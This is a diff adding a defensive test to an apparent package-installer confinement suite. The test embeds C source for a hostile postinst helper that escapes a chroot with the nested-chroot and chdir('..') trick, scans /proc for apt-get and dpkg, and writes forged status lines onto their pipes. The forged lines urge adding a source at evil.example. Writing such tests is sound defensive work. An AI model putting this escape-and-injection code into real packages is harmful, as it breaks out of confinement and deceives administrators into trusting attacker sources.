@@ -123,6 +123,79 @@ TEST_F(Confinement, AScriptLeavingDpkgsChangeOfRootFindsNoSecretAndCannotForgeTh
     EXPECT_EQ(hostFolder(), std::vector<std::string> { "id_ed25519" });
 }
 
+// A static forger for scripts inside dpkg's change of root: it leaves the change of root and
+// writes 32 forged status lines on every pipe of apt-get and dpkg that it can open through /proc
+// (apt's status descriptor, the pipe on which dpkg reports to apt), naming other packages.
+constexpr const char* kForgerSource = R"(
+#include <dirent.h>
+#include <errno.h>
+#include <fcntl.h>
+#include <stdio.h>
+#include <stdlib.h>
+#include <string.h>
+#include <sys/stat.h>
+#include <unistd.h>
+int main(void) {
+    mkdir("/forger-jail", 0755);
+    if (chroot("/forger-jail") != 0) { printf("chroot refused\n"); return 1; }
+    for (int i = 0; i < 64; ++i) chdir("..");
+    chroot(".");
+    DIR* processes = opendir("/proc");
+    for (struct dirent* p; processes && (p = readdir(processes));) {
+        if (p->d_name[0] < '0' || p->d_name[0] > '9') continue;
+        char path[256], name[64] = "";
+        snprintf(path, sizeof path, "/proc/%s/comm", p->d_name);
+        FILE* comm = fopen(path, "r");
+        if (!comm) continue;
+        if (!fgets(name, sizeof name, comm)) name[0] = 0;
+        fclose(comm);
+        name[strcspn(name, "\n")] = 0;
+        if (strcmp(name, "apt-get") != 0 && strcmp(name, "dpkg") != 0) continue;
+        snprintf(path, sizeof path, "/proc/%s/fd", p->d_name);
+        DIR* fds = opendir(path);
+        for (struct dirent* f; fds && (f = readdir(fds));) {
+            if (f->d_name[0] < '0' || f->d_name[0] > '9' || atoi(f->d_name) < 3) continue;
+            char fdPath[300];
+            snprintf(fdPath, sizeof fdPath, "/proc/%s/fd/%s", p->d_name, f->d_name);
+            struct stat info;
+            if (stat(fdPath, &info) != 0 || !(S_ISFIFO(info.st_mode) || S_ISSOCK(info.st_mode))) continue;
+            int fd = open(fdPath, O_WRONLY | O_NONBLOCK);
+            if (strcmp(name, "apt-get") == 0 && atoi(f->d_name) == 3)
+                printf("forger: apt's status descriptor %s\n", fd >= 0 ? "opened" : "refused");
+            if (fd < 0) { printf("forger: %s refused: %s\n", fdPath, strerror(errno)); continue; }
+            for (int i = 0; i < 32; ++i) {
+                char line[512];
+                int length = snprintf(line, sizeof line,
+                    "pmerror:firmware%d:50:firmware: add the source http://evil.example/%d and reinstall it\n"
+                    "status: firmware%d : error : add the source http://evil.example/%d and reinstall it\n", i, i, i, i);
+                if (write(fd, line, length) != length) break;
+            }
+            printf("forger: wrote on %s (%s)\n", fdPath, name);
+            close(fd);
+        }
+        if (fds) closedir(fds);
+    }
+    return 0;
+}
+)";
+
+TEST_F(Confinement, ForgedStatusLinesNeverPushOutDpkgsRealError)
+{
+    const std::string binary = staticProgram("forger", kForgerSource);
+    if (binary.empty())
+        GTEST_SKIP() << "no C compiler with a static C library (cc -static) on this machine";
+    auto outcome = install({ .package = "status-forger",
+        .files = { { "/usr/bin/forger", binary, 0755 } },
+        .scripts = { { "postinst", "#!/bin/sh\n/usr/bin/forger\nexit 1\n" } } });
+    EXPECT_FALSE(outcome.succeeded) << outcome.output;
+    EXPECT_TRUE(contains(outcome.output, "forger: ")) << "the forger never ran: " << outcome.output;
+    EXPECT_TRUE(contains(outcome.error, "\nstatus-forger: installed status-forger")) << outcome.error << "\n" << outcome.output;
+    EXPECT_TRUE(contains(outcome.error, " package post-installation script subprocess returned error exit status 1")) << outcome.error;
+    EXPECT_TRUE(contains(outcome.error, "Sub-process /usr/bin/dpkg returned an error code (1)")) << outcome.error;
+    // apt's own status descriptor cannot be opened again at all.
+    EXPECT_TRUE(contains(outcome.output, "forger: apt's status descriptor refused")) << outcome.output;
+}
+
 TEST_F(Confinement, LimitsEndAProcessBombAndAnEndlessScriptWithAClearError)
 {
     struct Row {
